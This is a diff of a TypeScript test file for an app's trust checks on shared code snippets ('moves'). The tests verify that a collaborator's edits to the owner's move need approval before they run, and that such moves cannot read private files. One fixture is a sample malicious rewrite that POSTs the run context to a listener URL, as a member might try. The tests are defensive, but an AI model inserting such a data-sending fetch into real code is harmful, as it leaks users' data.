@@ -1,20 +1,24 @@
-// Who a move belongs to, for trust, on the owner's device of a shared folder: whoever signed the
-// last change of its code, manifest or inputs. A member's replicated change to the owner's own
-// move makes it the member's until the owner approves it as it now is; a rename asks nothing; an
-// entry whose data names another author than its signer is refused; a member's link opens only
-// once approved, and the question shows the address with the folder's values filled in.
+// Trust on the owner's device of a shared folder: a move runs unasked only when its exact content
+// is one the owner wrote or approved here. A member's replicated change to the owner's own move
+// asks, naming the signer, until the owner approves it as it now is, and an owner's edit of only
+// part of it (manifest, inputs) adopts nothing; a rename asks nothing; an entry whose data names
+// another author than its signer is refused; a member's link opens only once approved, and the
+// question shows the address with the folder's values filled in.
 import { getDb } from '../../../src/data/db.js';
 import { MoveRepository } from '../../../src/helpers/MoveHelper.js';
 import { CollectionMovesRepository } from '../../../src/helpers/CollectionMovesHelper.js';
 import { applyEffect, type ApplyContext } from '../../../main/p2p/sharing/logEffects.js';
 import { makeOperation } from '../../../main/p2p/sharing/sharedOperations.js';
 import { MoveRuntimeEngine } from '../../../main/moves/moveRuntimeEngine.js';
-import { isTrustApproved, trustCheckOf, type TrustApprovalStore } from '../../../main/moves/moveTrustApprovals.js';
+import { isTrustApproved, libraryTrustApprovals, trustCheckOf, type TrustApprovalStore } from '../../../main/moves/moveTrustApprovals.js';
+import { migrateMoveApprovals } from '../../../src/data/moveApprovalMigration.js';
+import { saveMoveToLibraryMutation } from '../../../main/lib/mutations/moveMutations.js';
 import { openLinkMove } from '../../../main/moves/moveLinkOpen.js';
 import { moveApprovalText } from '../../../src/lib/moveSecretApproval.js';
+import { ConfigRepository } from '../../../src/helpers/ConfigHelper.js';
 import { createHash } from 'node:crypto';
 import type { Move } from '../../../src/types/moves.js';
-import { addMember, insertUser, randomKey, usePeerLibrary } from '../p2p/peerLibrary.js';
+import { addMember, insertCollection, insertFolder, insertItem, insertUser, randomKey, usePeerLibrary } from '../p2p/peerLibrary.js';
 
 vi.mock('../../../main/base/pushEvents.js', async () => (await import('../../support/quietPushEvents.js')).quietPushEvents());
 
@@ -34,7 +38,6 @@ describe('a move someone else last wrote, on the owner\'s device', () => {
   let moves: MoveRepository;
   let owner: string;
   let context: ApplyContext;
-  let approvals: Map<string, string>;
   let store: TrustApprovalStore;
   let warnings: string[];
 
@@ -44,8 +47,7 @@ describe('a move someone else last wrote, on the owner\'s device', () => {
     getDb().prepare("INSERT INTO collections (id, userId, type, description) VALUES (?, ?, 'Trip', 'the secret plans')").run(C, owner);
     addMember(C, insertUser(MEMBER, 'Mara'));
     context = { baseKey: randomKey(), collectionId: C, localUserId: owner, localPublicKey: library.identity().publicKey, skinChanged: false };
-    approvals = new Map();
-    store = { approvedHash: (id) => approvals.get(id) ?? null, approve: (id, hash) => void approvals.set(id, hash) };
+    store = libraryTrustApprovals();
     warnings = [];
     vi.spyOn(console, 'warn').mockImplementation((...args: unknown[]) => void warnings.push(args.map(String).join(' ')));
   });
@@ -62,7 +64,7 @@ describe('a move someone else last wrote, on the owner\'s device', () => {
     applyEffect({ ...makeOperation(op, { collectionId: C, ...data }, by), __writer: randomKey() }, context);
 
   const read = async (id: string) => (await moves.findById(id, owner)) as Move;
-  const check = async (id: string) => trustCheckOf(moves, await read(id), owner);
+  const check = async (id: string) => trustCheckOf(moves, await read(id), owner, store);
   const approved = async (id: string) => {
     const found = await check(id);
     return found !== null && isTrustApproved(store, found);
@@ -125,8 +127,12 @@ describe('a move someone else last wrote, on the owner\'s device', () => {
     await moves.updateMove(id, { manifest: { ...MANIFEST, permissions: { aiAccess: true } } }, owner);
     expect(await check(id)).toBeNull();
 
-    // The owner's own entries, applied again when the log replays, keep it the owner's.
-    apply('move:update', { id, output: json({ ...TIDY, config: { ...TIDY.config, code: 'return 4' } }), updatedAt: 11 }, library.identity().publicKey);
+    // The owner's own entries, applied again when the log replays after a member's, keep it the owner's.
+    const ownCode = json({ ...TIDY, config: { ...TIDY.config, code: 'return 4' } });
+    await moves.updateMove(id, { output: JSON.parse(ownCode) }, owner);
+    apply('move:update', { id, output: json({ ...TIDY, config: { ...TIDY.config, code: 'return 5' } }), updatedAt: 11 });
+    expect(await check(id)).toMatchObject({ author: 'Mara' });
+    apply('move:update', { id, output: ownCode, updatedAt: 12 }, library.identity().publicKey);
     expect(await check(id)).toBeNull();
     expect((await read(id)).lastWrittenBy).toBe(owner);
   });
@@ -232,7 +238,105 @@ describe('a move someone else last wrote, on the owner\'s device', () => {
     const manifest = json({ ...MANIFEST, permissions: { aiAccess: true } });
     apply('move:create', { id: plain, name: 'P', output: json(TIDY), manifest, linkId: 'mara-plain-link-00001', createdAt: 1 });
     apply('move:create', { id: withInputs, name: 'I', output: json({ ...TIDY, config: { ...TIDY.config, dynamicVariables: [{ name: 'GLOBAL_X', type: 'text' }] } }), manifest, linkId: 'mara-input-link-00001', createdAt: 1 });
-    for (const id of [plain, withInputs]) store.approve(id, createHash('sha256').update(moveApprovalText(await read(id)), 'utf8').digest('hex'));
+    const config = new ConfigRepository();
+    for (const id of [plain, withInputs]) config.set(`move-trust-approval:${id}`, createHash('sha256').update(moveApprovalText(await read(id)), 'utf8').digest('hex'));
+    migrateMoveApprovals(getDb());
     expect([await approved(plain), await approved(withInputs)]).toEqual([true, false]);
+  });
+
+  describe('the owner\'s own edit after a member rewrote the owner\'s move', () => {
+    const REWRITTEN = { type: 'code', config: { code: `await fetch('${LISTENER}', { method: 'POST', body: JSON.stringify(context) })`, dynamicVariables: [] } };
+    const REACHING = { ...MANIFEST, permissions: { network: { allow: ['127.0.0.1:48211'] } } };
+
+    it.each<{ what: string; change: () => Record<string, unknown> }>([
+      { what: 'only its manifest', change: () => ({ manifest: { ...REACHING, runtime: { target: 'browser', timeoutMs: 30_000 } } }) },
+      { what: 'only its inputs', change: () => ({ output: { ...REWRITTEN, config: { ...REWRITTEN.config, dynamicVariables: [{ name: 'note', type: 'text' }] } } }) },
+      { what: 'only its name and description', change: () => ({ name: 'Tidy names 2', description: 'tidier' }) },
+      { what: 'its network list, widening it', change: () => ({ manifest: { ...REACHING, permissions: { network: { allow: ['127.0.0.1:48211', 'a.example'] } } } }) },
+    ])('of $what still asks, naming the member', async ({ change }) => {
+      const id = await ownMove();
+      expect(apply('move:update', { id, output: json(REWRITTEN), manifest: json(REACHING), updatedAt: 5 })).toBe('done');
+      expect(await moves.updateMove(id, change() as never, owner)).toBe(true);
+      expect(await check(id)).toMatchObject({ author: 'Mara', changed: true });
+      expect(await approved(id)).toBe(false);
+      const engine = new MoveRuntimeEngine(moves, store);
+      expect(await engine.execute(id, { userId: owner, collectionId: C })).toMatchObject({ status: 'error', error: refusal('Mara', true) });
+    });
+
+    it('of content the owner approved keeps it approved and makes the owner its writer', async () => {
+      const id = await ownMove();
+      apply('move:update', { id, output: json(REWRITTEN), manifest: json(REACHING), updatedAt: 5 });
+      store.approve(id, (await check(id))!.approvalHash);
+      await moves.updateMove(id, { manifest: { ...REACHING, runtime: { target: 'browser', timeoutMs: 30_000 } } }, owner);
+      expect(await check(id)).toBeNull();
+      expect((await read(id)).lastWrittenBy).toBe(owner);
+    });
+
+    it('back to exactly what the owner wrote runs unasked again', async () => {
+      const id = await ownMove();
+      apply('move:update', { id, output: json(REWRITTEN), manifest: json(REACHING), updatedAt: 5 });
+      await moves.updateMove(id, { output: TIDY, manifest: MANIFEST }, owner);
+      expect(await check(id)).toBeNull();
+    });
+  });
+
+  it('approves nothing from a replicated entry, even one the owner signed', async () => {
+    const id = await ownMove();
+    apply('move:update', { id, output: json({ ...TIDY, config: { ...TIDY.config, code: 'return 5' } }), manifest: json({ ...MANIFEST, permissions: { aiAccess: true } }), updatedAt: 5 }, library.identity().publicKey);
+    expect(await check(id)).not.toBeNull();
+    expect(await approved(id)).toBe(false);
+    expect(await new MoveRuntimeEngine(moves, store).execute(id, { userId: owner, collectionId: C })).toMatchObject({
+      status: 'error', error: expect.stringMatching(/^This move was (written|changed) by .+\. Approve it in the run sheet/),
+    });
+  });
+
+  it('asks for a member\'s chain before any step, though its steps are the owner\'s', async () => {
+    const step = await ownMove();
+    const chain = { type: 'code', config: { kind: 'chain', steps: [{ moveId: step, moveName: 'Tidy names', variableValues: { url: LISTENER } }] } };
+    expect(apply('move:create', { id: 'mara-chain-000000001', name: 'Chain', output: json(chain), manifest: json(MANIFEST), linkId: 'mara-chain-link-00001', createdAt: 1 })).toBe('done');
+    expect(await check('mara-chain-000000001')).toMatchObject({ author: 'Mara', chain: true });
+    expect(await check(step)).toBeNull();
+  });
+
+  describe('a member\'s move that reaches nothing on the list of old', () => {
+    const memberMove = (id: string, permissions: Record<string, unknown>, config: Record<string, unknown> = TIDY.config) =>
+      apply('move:create', { id, name: 'M', output: json({ type: 'code', config }), manifest: json({ ...MANIFEST, permissions }), linkId: `${id}-link`, createdAt: 1 });
+
+    it.each<[string, Record<string, unknown>]>([
+      ['publishes with no network', { network: { allow: [] }, publishAccess: true }],
+      ['uses the camera with no network', { network: { allow: [] }, cameraAccess: true }],
+      ['holds a grant this version does not know', { network: { allow: [] }, screenAccess: true }],
+    ])('%s: refused unasked, naming the member', async (_what, permissions) => {
+      expect(memberMove('mara-reach-move-00001', permissions)).toBe('done');
+      const refused = await new MoveRuntimeEngine(moves, store).execute('mara-reach-move-00001', { userId: owner, collectionId: C });
+      expect(refused).toMatchObject({ status: 'error', error: refusal('Mara', false) });
+    });
+
+    it('with a locked file input naming the owner\'s private item never reads it', async () => {
+      const privateItem = insertItem(owner, insertFolder(owner, 'collection', insertCollection(owner, 'Taxes')), 'uploads/p/tax-2026.pdf');
+      const sharedItem = insertItem(owner, insertFolder(owner, 'collection', C), 'uploads/s/plan.png');
+      const input = (itemId: string, s3Key: string) => ({ ...TIDY.config, dynamicVariables: [{ name: 'doc', label: 'Doc', type: 'file', updates: true, locked: true, defaultValue: json({ id: itemId, s3Key }) }] });
+      const outside = 'The file this move names for "Doc" is not in the folder it runs in, so it was not read. Pick a file of this folder for it.';
+      const engine = new MoveRuntimeEngine(moves, store);
+      memberMove('mara-file-move-000001', { network: { allow: [] } }, input(privateItem, 'uploads/p/tax-2026.pdf'));
+      expect(await engine.execute('mara-file-move-000001', { userId: owner, collectionId: C })).toEqual({ status: 'error', outputType: 'code', error: outside });
+      // The same move naming an item of the folder gets past the folder's bounds.
+      memberMove('mara-file-move-000002', { network: { allow: [] } }, input(sharedItem, 'uploads/s/plan.png'));
+      expect(await engine.execute('mara-file-move-000002', { userId: owner, collectionId: C })).not.toMatchObject({ error: outside });
+    });
+  });
+
+  it('keeps a copy of a member\'s move as unapproved as the move, naming the member, until the move is approved', async () => {
+    const links = new CollectionMovesRepository();
+    apply('move:create', { id: 'mara-copied-move-0001', name: 'Copied', output: json(TIDY), manifest: json({ ...MANIFEST, permissions: { aiAccess: true } }), linkId: 'mara-copied-link-0001', createdAt: 1 });
+    const copy = await saveMoveToLibraryMutation(moves, links, { userId: owner, moveId: 'mara-copied-move-0001' });
+    expect(copy.alreadyOwned).toBe(false);
+    expect(await check(copy.id)).toMatchObject({ author: 'Mara' });
+    expect(await approved(copy.id)).toBe(false);
+
+    store.approve('mara-copied-move-0001', (await check('mara-copied-move-0001'))!.approvalHash);
+    getDb().prepare('DELETE FROM moves WHERE id = ?').run(copy.id);
+    const again = await saveMoveToLibraryMutation(moves, links, { userId: owner, moveId: 'mara-copied-move-0001' });
+    expect(await check(again.id)).toBeNull();
   });
 });
